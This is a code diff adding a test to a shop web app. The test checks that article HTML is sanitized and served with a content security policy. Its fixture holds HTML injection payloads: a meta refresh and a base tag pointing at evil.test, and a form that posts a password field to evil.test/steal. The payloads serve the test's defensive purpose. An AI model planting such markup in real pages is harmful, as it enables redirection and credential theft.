@@ -161,6 +161,26 @@ describe('the served app', () => {
     }
   })
 
+  it('drops what would still act in shop HTML under the page policy: refreshes, forms, base and style', async () => {
+    const content = [
+      '<p>香醇</p>',
+      '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
+      '<form action="https://evil.test/steal"><input name="pw"></form>',
+      '<base href="https://evil.test/">',
+      '<style>body { display: none }</style>',
+      '<p style="color:#333">回甘</p>',
+    ].join('')
+    await shop.db.insertInto('articles').values({ article_id: 78, title: '茶', content, create_time: 0 }).execute()
+    const res = await shop.app.inject({ url: '/wap/article/detail?article_id=78' })
+    const article = res.body.slice(res.body.indexOf('<h1>'))
+    expect(article).not.toMatch(/<(meta|form|base|style)\b/i)
+    expect(article).not.toContain('evil.test')
+    expect(article).toContain('<p>香醇</p>')
+    expect(article).toContain('<p style="color:#333">回甘</p>')
+    expect(res.headers['content-security-policy']).toContain("form-action 'none'")
+    expect(res.headers['content-security-policy']).toContain("base-uri 'none'")
+  })
+
   it('serves the web page a shared goods links to, escaped, and 404 for goods off the shelf', async () => {
     const shown = await goods(shop.db, { goods_name: '<b>保温杯</b>' })
     const hidden = await goods(shop.db, { state: 0 })
